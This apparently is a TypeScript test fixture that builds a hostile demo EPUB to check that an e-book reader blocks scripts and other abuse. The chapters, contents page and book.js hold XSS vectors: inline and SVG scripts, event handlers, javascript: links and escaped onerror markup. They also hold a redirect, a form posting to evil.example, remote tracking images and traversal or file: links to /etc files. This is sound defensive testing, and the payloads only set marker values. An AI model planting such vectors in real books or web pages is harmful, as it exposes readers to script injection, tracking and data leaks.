// A demo EPUB that tries everything a book must not do in a reader: scripts (its own file and
// inline), handlers, remote and out-of-folder resources, top navigation, pop-ups, a meta refresh,
// file: links and frames, and markup in its text and chapter titles. Every attempt that succeeds
// leaves a marker a test can look for.
import { EPUB_HEAD_ENTRIES } from './epub-parts.ts';
import { writeZip } from './zip-writer.ts';

/**
 * Ends up in the package's dc:identifier, as urn:pellox:demo:105. The ownership table of the book
 * service lists 105 as a plain number, so a change made here does not reach it.
 */
export const HOSTILE_BOOK_ID = 105;
/**
 * Goes into dc:title unescaped, so it has to stay valid XML text. The first chapter's title and
 * the contents entry repeat these words as literals of their own.
 */
export const HOSTILE_BOOK_TITLE = 'The Open Window';

/**
 * Two independent attempts: a data-book-script attribute on the parent document's root, and a
 * localStorage key. Each has its own try, so a parent that refuses access does not keep the second
 * from being made. The text is pasted into double-quoted attributes, XHTML script elements and
 * book.js alike, so it must hold no double quote, ampersand or less-than sign.
 */
const MARK = "try{parent.document.documentElement.dataset.bookScript='ran'}catch(e){}try{localStorage.setItem('pellox.planted','1')}catch(e){}";

/**
 * Title and body are inserted unescaped and must be well-formed XHTML. The number makes the
 * heading's id: chapter 2 gets c2, the target of the link in the first chapter. Since the base
 * element precedes the stylesheets and the script, a reader that honours it looks for even the
 * book's own relative files on the remote host.
 */
const chapter = (n: number, title: string, body: string) => `<?xml version="1.0" encoding="UTF-8"?>
<!DOCTYPE html>
<html xmlns="http://www.w3.org/1999/xhtml" lang="en">
  <head>
    <title>${title}</title>
    <meta http-equiv="refresh" content="0; url=https://pellox.test/wp-login.php?action=logout"/>
    <base href="https://evil.example/"/>
    <link rel="stylesheet" href="../styles/book.css"/>
    <link rel="stylesheet" href="https://evil.example/track.css"/>
    <script src="book.js"></script>
  </head>
  <body onload="${MARK}">
    <h1 id="c${n}">${title}</h1>
${body}
  </body>
</html>
`;

/**
 * Real content stands among the attempts: window.svg and the second chapter are in the archive.
 * The other image path climbs further than the two steps that lead from OEBPS/text to the archive
 * root.
 */
const FIRST = `    <p class="lede">The window at the end of the hall was always open, and the wind read every page.</p>
    <script>${MARK};top.location='https://evil.example/';window.open('https://evil.example/popup')</script>
    <p onmouseover="${MARK}" style="background-image: url(https://evil.example/bg.png)">Nothing in this book may run.</p>
    <img src="https://evil.example/pixel.gif" alt="remote"/>
    <img src="../../../../../../../../etc/hostname" alt="outside"/>
    <img src="../images/window.svg" alt="A window"/>
    <p><a href="javascript:${MARK}">a script link</a> · <a href="file:///etc/passwd">a file link</a> · <a href="chapter-2.xhtml#c2">the next chapter</a></p>
    <iframe src="chapter-2.xhtml"></iframe>
    <object data="book.js"></object>
    <embed src="book.js"/>
    <form action="https://evil.example/collect" method="post"><input name="who" value="you"/></form>`;

/**
 * The escaped img is plain text once the chapter is parsed; it turns into an element only if a
 * reader takes that text and inserts it as HTML. The svg brings a script and a remote image in
 * through another namespace.
 */
const SECOND = `    <p>The second room had no windows at all.</p>
    <p>The wind wrote on the glass: &lt;img src=x onerror="${MARK}"&gt; and then it was still.</p>
    <svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${MARK}</script><image href="https://evil.example/i.png" width="10" height="10"/></svg>`;

// Its table of contents names the second chapter with markup written as character references,
// which the label decodes into real markup.
const NAV = `<?xml version="1.0" encoding="UTF-8"?>
<html xmlns="http://www.w3.org/1999/xhtml" xmlns:epub="http://www.idpf.org/2007/ops" lang="en">
  <head><title>Contents</title></head>
  <body><nav epub:type="toc"><ol>
    <li><a href="text/chapter-1.xhtml">The Open Window</a></li>
    <li><a href="text/chapter-2.xhtml">The Closed Room &lt;img src=x onerror="${MARK}"&gt;</a></li>
  </ol></nav></body>
</html>
`;

export function hostileEpub(): Buffer {
  // The number given to each chapter must match its place in the array, because the file names
  // below are counted from the index: index 1 becomes chapter-2.xhtml. The manifest, the spine and
  // the contents list both chapters by hand, so a third needs an entry in each.
  const chapters = [chapter(1, 'The Open Window', FIRST), chapter(2, 'The Closed Room', SECOND)];
  // The head entries go first because an EPUB must begin with its uncompressed mimetype entry.
  // They also fix the name OEBPS/package.opf, and the manifest's paths are relative to that
  // folder.
  return writeZip([
    ...EPUB_HEAD_ENTRIES,
    { name: 'OEBPS/nav.xhtml', data: NAV },
    { name: 'OEBPS/styles/book.css', data: 'body { line-height: 1.5; } .lede { font-style: italic; }' },
    { name: 'OEBPS/images/window.svg', data: '<svg xmlns="http://www.w3.org/2000/svg" width="60" height="40"><rect width="60" height="40" fill="#8ab"/></svg>' },
    { name: 'OEBPS/text/book.js', data: MARK },
    ...chapters.map((data, i) => ({ name: `OEBPS/text/chapter-${i + 1}.xhtml`, data })),
    {
      name: 'OEBPS/package.opf',
      data: `<?xml version="1.0" encoding="UTF-8"?>
<package xmlns="http://www.idpf.org/2007/opf" version="3.0" unique-identifier="uid">
  <metadata xmlns:dc="http://purl.org/dc/elements/1.1/">
    <dc:identifier id="uid">urn:pellox:demo:${HOSTILE_BOOK_ID}</dc:identifier>
    <dc:title>${HOSTILE_BOOK_TITLE}</dc:title>
    <dc:creator>Jo Ellis</dc:creator>
    <dc:language>en</dc:language>
    <meta property="dcterms:modified">2024-06-01T09:00:00Z</meta>
  </metadata>
  <manifest>
    <item id="nav" href="nav.xhtml" media-type="application/xhtml+xml" properties="nav"/>
    <item id="css" href="styles/book.css" media-type="text/css"/>
    <item id="window" href="images/window.svg" media-type="image/svg+xml"/>
    <item id="js" href="text/book.js" media-type="application/javascript"/>
    <item id="ch1" href="text/chapter-1.xhtml" media-type="application/xhtml+xml" properties="scripted"/>
    <item id="ch2" href="text/chapter-2.xhtml" media-type="application/xhtml+xml" properties="scripted svg"/>
  </manifest>
  <spine>
    <itemref idref="ch1"/>
    <itemref idref="ch2"/>
  </spine>
</package>
`,
    },
  ]);
}
